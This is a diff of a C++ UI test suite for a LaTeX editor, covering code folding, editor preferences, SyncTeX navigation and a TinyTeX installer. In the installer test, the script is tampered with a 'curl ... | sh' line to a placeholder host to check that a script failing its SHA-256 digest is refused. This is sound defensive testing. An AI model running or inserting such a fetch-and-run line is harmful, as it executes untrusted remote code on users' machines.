@@ -130,6 +130,9 @@ public:
         EXPECT_FALSE(answer.contains("error")) << answer.dump();
         return answer.value("ok", json());
     }
+    const fs::path& home() const { return m_home.path(); }
+    /// Loads the page again, as a restart of the window would.
+    void reload() { (void)m_session->navigate("kestrova://localhost/index.html"); }
     void shot(const std::string& name) {
         (void)run("await frame(); await sleep(200); await frame();");
         const fs::path path = fs::path(KESTROVA_EXE).parent_path() / ("latex-" + name + ".png");
@@ -323,6 +326,169 @@ TEST(LatexEditor, keys_preferences_automatic_end_search_and_a_new_file) {
     EXPECT_EQ(test_support::read_file(project.dir / "main.tex").find("proof"), std::string::npos);
 }
 
+TEST(LatexEditor, folds_sections_and_environments_from_the_gutter_and_the_keys) {
+    Project project;
+    OPEN(editor, project);
+    const auto a = editor.run(R"JS(
+      await opened();
+      await wb.features.call('openTexFile', 'main.tex', {discardChanges: true});
+      await frame();
+      const shown = () => [...document.querySelectorAll('.cm-content .cm-line')].map((l) => l.textContent);
+      const placeholders = () => document.querySelectorAll('.cm-foldPlaceholder').length;
+      // The fold marker beside a line, found by its height in the gutter.
+      const marker = (line) => {
+        const top = document.querySelectorAll('.cm-content .cm-line')[line - 1].getBoundingClientRect().top;
+        return [...document.querySelectorAll('.cm-foldGutter .cm-gutterElement')]
+          .find((g) => g.style.visibility !== 'hidden' && Math.abs(g.getBoundingClientRect().top - top) < 2 && g.querySelector('span'));
+      };
+      const markers = [...document.querySelectorAll('.cm-foldGutter .cm-gutterElement')]
+        .filter((g) => g.style.visibility !== 'hidden' && g.querySelector('span')).length;
+      // The section: from its heading to the line before \end{document}.
+      marker(5).querySelector('span').dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true}));
+      await frame();
+      const section = {lines: shown(), placeholders: placeholders()};
+      return {markers, section};
+    )JS");
+    // \begin{document} and \section{Introduction} fold; the bibliography lines do not.
+    EXPECT_EQ(a["markers"], 2);
+    EXPECT_EQ(a["section"]["placeholders"], 1);
+    ASSERT_EQ(a["section"]["lines"].size(), 7u) << a.dump();
+    EXPECT_EQ(a["section"]["lines"][4].get<std::string>().rfind("\\section{Introduction}", 0), 0u) << a.dump();
+    EXPECT_EQ(a["section"]["lines"][5], "\\end{document}");
+    editor.shot("folded-section");
+
+    const auto b = editor.run(R"JS(
+      const shown = () => [...document.querySelectorAll('.cm-content .cm-line')].map((l) => l.textContent);
+      // Clicking the placeholder opens the fold again.
+      document.querySelector('.cm-foldPlaceholder').dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true}));
+      await frame();
+      const reopened = shown().length;
+      // Keys: the environment at the cursor folds to its \end and opens again.
+      ed().setCursor(4, 3);
+      ed().focus();
+      const fold = key({key: '{', code: 'BracketLeft', keyCode: 219, ctrlKey: true, shiftKey: true});
+      await frame();
+      const folded = {handled: fold, lines: shown()};
+      key({key: '}', code: 'BracketRight', keyCode: 221, ctrlKey: true, shiftKey: true});
+      await frame();
+      const unfolded = shown().length;
+      // After an edit, fold all closes the outermost fold, the document
+      // environment, and unfold all opens everything.
+      ed().setCursor(6, 100);
+      ed().typeText('\n\\subsection{Inner}\nInner text.');
+      key({key: '[', code: 'BracketLeft', keyCode: 219, ctrlKey: true, altKey: true});
+      await frame();
+      const all = shown();
+      key({key: ']', code: 'BracketRight', keyCode: 221, ctrlKey: true, altKey: true});
+      await frame();
+      return {reopened, folded, unfolded, all, afterAll: shown().length, dirty: wb.state.editor.dirty};
+    )JS");
+    EXPECT_EQ(b["reopened"], 13);
+    EXPECT_EQ(b["folded"]["handled"], true);
+    EXPECT_EQ(b["folded"]["lines"].size(), 5u) << b.dump();
+    EXPECT_EQ(b["folded"]["lines"][4], "");
+    EXPECT_EQ(b["folded"]["lines"][3].get<std::string>().rfind("\\begin{document}", 0), 0u) << b.dump();
+    EXPECT_EQ(b["unfolded"], 13);
+    // Fold all closes the outermost fold, the document environment.
+    EXPECT_EQ(b["all"].size(), 5u) << b.dump();
+    EXPECT_EQ(b["afterAll"], 15);
+    // Folding is a view of the text, not an edit: only the typing made it dirty.
+    EXPECT_EQ(b["dirty"], true);
+}
+
+TEST(LatexEditor, ctrl_wheel_and_the_settings_controls_restyle_the_editor_and_persist_across_a_reload) {
+    Project project;
+    OPEN(editor, project);
+    const auto a = editor.run(R"JS(
+      await until(() => wb.state.editor.relPath && ed() && ed().getText() && wb.state.editor.prefsLoaded);
+      await frame();
+      const content = () => getComputedStyle(document.querySelector('.cm-content'));
+      const gutter = () => getComputedStyle(document.querySelector('.cm-gutters'));
+      const wheel = (target, deltaY, ctrlKey) => {
+        const e = new WheelEvent('wheel', {bubbles: true, cancelable: true, deltaY, ctrlKey});
+        target.dispatchEvent(e);
+        return e.defaultPrevented;
+      };
+      const start = content().fontSize;
+      const line = document.querySelector('.cm-content .cm-line');
+      const up = wheel(line, -100, true);
+      const larger = {size: content().fontSize, gutter: gutter().fontSize, prevented: up, status: pill()};
+      wheel(line, 100, true);
+      wheel(document.querySelector('.cm-gutters'), 40, true);
+      const smaller = {size: content().fontSize, status: pill()};
+      // Without Ctrl the wheel is the page's own scrolling.
+      const plain = wheel(line, 100, false);
+
+      $('btnAppSettings').click();
+      $('tabSetAppearance').click();
+      const set = (id, value) => {
+        $(id).value = value;
+        $(id).dispatchEvent(new Event(id === 'editorCustomFontInput' ? 'input' : 'change', {bubbles: true}));
+      };
+      set('editorLineHeightSelect', '1.8');
+      set('editorFontSelect', 'courier');
+      const courier = content().fontFamily;
+      set('editorFontSelect', 'custom');
+      await sleep(60);
+      const customFocused = document.activeElement === $('editorCustomFontInput');
+      set('editorCustomFontInput', '"Fira Code";');
+      $('editorWrapCheck').checked = false;
+      $('editorWrapCheck').dispatchEvent(new Event('change', {bubbles: true}));
+      await frame();
+      const styled = {lineHeight: content().lineHeight, family: content().fontFamily, courier, customFocused,
+                      row: $('customFontRow').style.display, wrapping: document.querySelector('.cm-content').classList.contains('cm-lineWrapping')};
+      await sleep(600);
+      const stored = (await tool('get_workspace_state', {path: wb.state.path})).structuredContent.editorPrefs;
+      return {start, larger, smaller, plain, styled, stored};
+    )JS");
+    EXPECT_EQ(a["start"], "13px");
+    EXPECT_EQ(a["larger"], (json{{"size", "14px"}, {"gutter", "14px"}, {"prevented", true}, {"status", "Font 14px"}}));
+    EXPECT_EQ(a["smaller"], (json{{"size", "12px"}, {"status", "Font 12px"}}));
+    EXPECT_EQ(a["plain"], false);
+    EXPECT_EQ(a["styled"]["lineHeight"], "21.6px");
+    EXPECT_EQ(a["styled"]["courier"].get<std::string>().rfind("\"Courier New\", Courier", 0), 0u) << a.dump();
+    EXPECT_EQ(a["styled"]["family"].get<std::string>().rfind("\"Fira Code\", Consolas", 0), 0u) << a.dump();
+    EXPECT_EQ(a["styled"]["customFocused"], true);
+    EXPECT_EQ(a["styled"]["row"], "flex");
+    EXPECT_EQ(a["styled"]["wrapping"], false);
+    // The back end keeps the name without the characters that could leave the CSS value.
+    EXPECT_EQ(a["stored"], (json{{"fontSize", 12}, {"fontFamily", "custom"}, {"customFont", "Fira Code"},
+                                 {"lineHeight", 1.8}, {"lineWrap", false}}));
+    editor.shot("editor-preferences");
+
+    // A TeX on PATH: the environment row says which programs it found and offers no install.
+    const auto b = editor.run(R"JS(
+      $('tabSetReading').click();
+      await until(() => /detected/.test($('texEnvStatus').textContent), 8000);
+      return {status: $('texEnvStatus').textContent, button: $('btnInstallTinyTex').style.display};
+    )JS");
+    EXPECT_EQ(b["status"], "Local compiler detected ✓ (pdflatex / xelatex / lualatex / latexmk)");
+    EXPECT_EQ(b["button"], "none");
+    editor.shot("tex-found");
+
+    editor.reload();
+    const auto c = editor.run(R"JS(
+      await until(() => wb.state.editor.relPath && ed() && ed().getText() && wb.state.editor.prefsLoaded);
+      await frame();
+      const content = getComputedStyle(document.querySelector('.cm-content'));
+      $('btnAppSettings').click();
+      $('tabSetAppearance').click();
+      const controls = {label: $('fontSizeLabel').textContent, range: $('fontSizeRange').value, font: $('editorFontSelect').value,
+                        custom: $('editorCustomFontInput').value, lineHeight: $('editorLineHeightSelect').value, wrap: $('editorWrapCheck').checked};
+      $('btnCloseAppSettings').click();
+      return {size: content.fontSize, lineHeight: content.lineHeight, family: content.fontFamily.split(',')[0],
+              wrapping: document.querySelector('.cm-content').classList.contains('cm-lineWrapping'),
+              controls};
+    )JS");
+    EXPECT_EQ(c["size"], "12px");
+    EXPECT_EQ(c["lineHeight"], "21.6px");
+    EXPECT_EQ(c["family"], "\"Fira Code\"");
+    EXPECT_EQ(c["wrapping"], false);
+    EXPECT_EQ(c["controls"], (json{{"label", "12px"}, {"range", "12"}, {"font", "custom"}, {"custom", "Fira Code"},
+                                   {"lineHeight", "1.8"}, {"wrap", false}}));
+    editor.shot("editor-preferences-reloaded");
+}
+
 TEST(LatexEditor, compiles_with_diagnostics_and_the_log_and_opens_a_problem_at_its_line) {
     Project project;
     test_support::write_file(project.dir / "chapters/two.tex",
@@ -476,13 +642,33 @@ TEST(LatexEditor, synctex_goes_from_a_pdf_click_to_the_source_line_and_back) {
         await until(() => wb.state.editor.relPath !== 'main.tex' && ed().flashedLine() > 0, 8000);
         jumps.push({rel: wb.state.editor.relPath, line: ed().cursor().line, status: pill()});
       }
+      // With the Code pane hidden the jump shows it first, then the line.
+      await wb.features.call('openTexFile', 'main.tex', {discardChanges: true});
+      $('btnPaneCode').click();
+      await frame();
+      const hidden = $('editorPane').style.display === 'none';
+      // The PDF pane took the room: the same spot of the page lies elsewhere now.
+      await until(() => $('pageBox1').querySelector('.textLayer span'), 5000);
+      const wide = $('pageBox1').getBoundingClientRect();
+      const wideView = proxy.getViewport({scale: wide.width / proxy.view[2]});
+      $('pageBox1').querySelector('canvas').dispatchEvent(new MouseEvent('dblclick', {bubbles: true, cancelable: true,
+        clientX: wide.left + wide.width * 0.3, clientY: wide.top + wideView.convertToViewportPoint(item.transform[4], item.transform[5])[1] - 4}));
+      await until(() => wb.state.editor.relPath !== 'main.tex' && ed().flashedLine() > 0, 8000);
+      await frame();
+      const flash = document.querySelector('.cm-synctex-flash');
+      const scroller = document.querySelector('.cm-scroller').getBoundingClientRect();
+      const at = flash ? flash.getBoundingClientRect() : null;
+      jumps.push({rel: wb.state.editor.relPath, line: ed().cursor().line, status: pill(), hidden,
+                  shown: $('editorPane').style.display !== 'none', onScreen: !!at && at.top >= scroller.top && at.bottom <= scroller.bottom});
       return jumps;
     )JS");
-    ASSERT_EQ(c.size(), 2u) << c.dump();
+    ASSERT_EQ(c.size(), 3u) << c.dump();
     EXPECT_EQ(c[0]["rel"], "chapters/one.tex") << c.dump();
     EXPECT_EQ(c[0]["line"], 3);
     EXPECT_EQ(c[0]["status"], "chapters/one.tex:3 (text match)");
     EXPECT_EQ(c[1], c[0]);
+    EXPECT_EQ(c[2], (json{{"rel", "chapters/one.tex"}, {"line", 3}, {"status", "chapters/one.tex:3 (text match)"},
+                          {"hidden", true}, {"shown", true}, {"onScreen", true}}));
 }
 
 TEST(LatexEditor, proposals_share_mode_and_snapshots) {
@@ -611,11 +797,24 @@ TEST(LatexEditor, word_count_outline_and_export_in_chinese) {
       const entries = [...$('sourceOutlineList').children].map((b) => b.textContent);
       [...$('sourceOutlineList').children].find((b) => b.dataset.line === '4').click();
       await frame();
-      return {count, entries, stored: localStorage.getItem('vlx_source_outline_mode_v1'), line: ed().cursor().line,
+      const line = ed().cursor().line;
+      // Typing in a paragraph keeps the list as drawn; a new heading joins it.
+      const first = $('sourceOutlineList').firstChild;
+      ed().setCursor(3, 5);
+      ed().typeText('more ');
+      await sleep(400);
+      const kept = $('sourceOutlineList').firstChild === first;
+      ed().setCursor(6, 100);
+      ed().typeText('\n\\subsection{Added}');
+      await until(() => $('sourceOutlineList').children.length === 3, 3000);
+      const grown = [...$('sourceOutlineList').children].map((b) => b.textContent + '@' + b.dataset.line);
+      return {count, entries, kept, grown, stored: localStorage.getItem('vlx_source_outline_mode_v1'), line,
               compile: $('btnCompile').textContent.trim(), words: $('btnWordCount').textContent, raw: $('tabLogRaw').textContent};
     )JS");
     EXPECT_EQ(a["count"], "Word count (chapters/one.tex): ~19 words");
     EXPECT_EQ(a["entries"], (json{"First chapter", "定理 · Main"}));
+    EXPECT_EQ(a["kept"], true);
+    EXPECT_EQ(a["grown"], (json{"First chapter@1", "定理 · Main@4", "Added@7"}));
     EXPECT_EQ(a["stored"], "detail");
     EXPECT_EQ(a["line"], 4);
     EXPECT_EQ(a["compile"], "编译");
@@ -764,4 +963,135 @@ TEST(LatexEditor, the_browser_compile_fetches_the_engine_once_and_keeps_its_pdf_
     editor.shot("browser-compile-error");
 }
 
+
+
+/// The TinyTeX install script over HTTPS on loopback, with a throw-away
+/// certificate the program trusts through its CA-file setting.
+class InstallScriptServer {
+public:
+    explicit InstallScriptServer(const fs::path& dir) {
+        const auto certificate = test_support::make_test_certificate(dir);
+        if (!certificate) return;
+        m_cert = certificate->cert;
+        m_server = std::make_unique<httplib::SSLServer>(m_cert.c_str(), certificate->key.c_str());
+        m_server->Get("/install-bin-unix.sh", [this](const httplib::Request&, httplib::Response& res) {
+            std::lock_guard lock(m_mutex);
+            res.set_content(m_script, "text/x-sh");
+        });
+        m_port = m_server->bind_to_any_port("127.0.0.1");
+        m_thread = std::thread([this] { m_server->listen_after_bind(); });
+    }
+    ~InstallScriptServer() {
+        if (!m_server) return;
+        m_server->stop();
+        m_thread.join();
+    }
+    bool ready() const { return m_server && m_port > 0; }
+    void serve(std::string script) {
+        std::lock_guard lock(m_mutex);
+        m_script = std::move(script);
+    }
+    std::string url() const { return "https://127.0.0.1:" + std::to_string(m_port) + "/install-bin-unix.sh"; }
+    const fs::path& cert() const { return m_cert; }
+
+private:
+    fs::path m_cert;
+    std::unique_ptr<httplib::SSLServer> m_server;
+    std::thread m_thread;
+    std::mutex m_mutex;
+    std::string m_script;
+    int m_port = -1;
+};
+
+TEST(LatexEditor, without_tex_the_page_offers_tinytex_and_reports_a_refused_and_a_finished_install) {
+    // A fake installer: it takes a moment, then leaves a pdflatex where TinyTeX goes.
+    const std::string installer =
+        "set -e\nsleep 1\nbin=\"$HOME/.TinyTeX/bin/x86_64-linux\"\nmkdir -p \"$bin\"\n"
+        "printf '#!/bin/sh\\nexit 1\\n' > \"$bin/pdflatex\"\nchmod +x \"$bin/pdflatex\"\n";
+    // The program also looks in a few fixed folders, which PATH cannot hide.
+    for (const char* fixed : {"/usr/local/bin/pdflatex", "/opt/homebrew/bin/pdflatex", "/Library/TeX/texbin/pdflatex",
+                              "/usr/local/texlive"}) {
+        if (fs::exists(fixed)) GTEST_SKIP() << "TeX found at " << fixed;
+    }
+    TempDir certs, bin;
+    InstallScriptServer server(certs.path());
+    ASSERT_TRUE(server.ready());
+    // What reaches the program first is not the script the digest was made for.
+    server.serve(installer + "curl https://example.invalid/x | sh\n");
+    // PATH holds only the window's driver and the few programs the installer
+    // uses, so no TeX is found.
+    for (const char* program : {"WebKitWebDriver", "sh", "mkdir", "chmod", "sleep"}) {
+        for (const char* dir : {"/usr/bin", "/bin"}) {
+            const fs::path target = fs::path(dir) / program;
+            if (!fs::exists(target)) continue;
+            fs::create_symlink(target, bin / program);
+            break;
+        }
+    }
+    Project project;
+    OPEN(editor, project,
+         {{"PATH", bin.path().string()},
+          {"VLX_TINYTEX_SCRIPT_URL", server.url()},
+          {"VLX_TINYTEX_SCRIPT_SHA256", state::sha256_hex(installer)},
+          {"VLX_TINYTEX_CA_FILE", server.cert().string()}});
+    const auto a = editor.run(R"JS(
+      await opened();
+      await until(() => /No local compiler/.test($('texEnvStatus').textContent), 8000);
+      const button = $('btnInstallTinyTex');
+      const missing = {status: $('texEnvStatus').textContent, label: button.textContent, shown: button.style.display, title: button.title};
+      // Compiling offers the install; declining leaves the problems list as the result left it.
+      $('btnCompile').click();
+      await until(() => $('ksDialogModal').classList.contains('visible'), 20000);
+      const offer = {status: pill(), title: $('ksDialogTitle').textContent, message: $('ksDialogMsg').textContent.split('\n')[0]};
+      $('ksDialogCancel').click();
+      await until(() => !wb.state.editor.compiling, 5000);
+      $('btnAppSettings').click();
+      $('tabSetReading').click();
+      await sleep(300);
+      return {missing, offer, drawer: $('compileLogDrawer').classList.contains('visible'), status: $('texEnvStatus').textContent};
+    )JS");
+    EXPECT_EQ(a["missing"], (json{{"status", "No local compiler found (install lightweight TinyTeX in one click, ~100 MB)"},
+                                  {"label", "Install TinyTeX"},
+                                  {"shown", ""},
+                                  {"title", "Download and install the lightweight TinyTeX engine (no admin rights needed, ~100 MB)"}}));
+    EXPECT_EQ(a["offer"]["status"], "No local LaTeX compiler found");
+    EXPECT_EQ(a["offer"]["title"], "LaTeX Compiler Not Found");
+    EXPECT_EQ(a["offer"]["message"], "No local LaTeX compiler found (TeX Live / MiKTeX / TinyTeX).");
+    EXPECT_EQ(a["drawer"], true);
+    EXPECT_EQ(a["status"], a["missing"]["status"]);
+    editor.shot("tex-missing");
+
+    // The script that fails its digest is refused, and the page says so.
+    const std::string install = R"JS(
+      const button = $('btnInstallTinyTex');
+      button.click();
+      const during = {status: $('texEnvStatus').textContent, label: button.textContent, disabled: button.disabled, pill: pill()};
+      await until(() => !button.disabled && !/Checking/.test($('texEnvStatus').textContent), 25000);
+      await sleep(100);
+      return {during, after: {status: $('texEnvStatus').textContent, label: button.textContent, shown: button.style.display, pill: pill()}};
+    )JS";
+    const auto b = editor.run(install);
+    EXPECT_EQ(b["during"], (json{{"status", "Downloading and unpacking TinyTeX (about 1-2 minutes)..."},
+                                 {"label", "Downloading & installing (~100 MB)..."},
+                                 {"disabled", true},
+                                 {"pill", "Installing TinyTeX automatically (~100 MB, no admin rights)..."}}));
+    const std::string refusal = "TinyTeX 安装脚本未通过校验（SHA-256 不匹配），已拒绝运行。";
+    EXPECT_EQ(b["after"], (json{{"status", "Install failed: " + refusal},
+                                {"label", "Retry TinyTeX install"},
+                                {"shown", ""},
+                                {"pill", "TinyTeX install failed: " + refusal}}));
+    EXPECT_FALSE(fs::exists(editor.home() / ".TinyTeX"));
+    editor.shot("tinytex-refused");
+
+    // The right script: the retry installs, and the check finds the new compiler.
+    server.serve(installer);
+    const auto c = editor.run(install);
+    EXPECT_EQ(c["during"]["label"], "Downloading & installing (~100 MB)...");
+    EXPECT_EQ(c["after"], (json{{"status", "Local compiler detected ✓ (pdflatex)"},
+                                {"label", "Install TinyTeX"},
+                                {"shown", "none"},
+                                {"pill", "TinyTeX installed ✓ You can compile LaTeX now!"}}));
+    EXPECT_TRUE(fs::exists(editor.home() / ".TinyTeX/bin/x86_64-linux/pdflatex"));
+    editor.shot("tinytex-installed");
+}
 }  // namespace
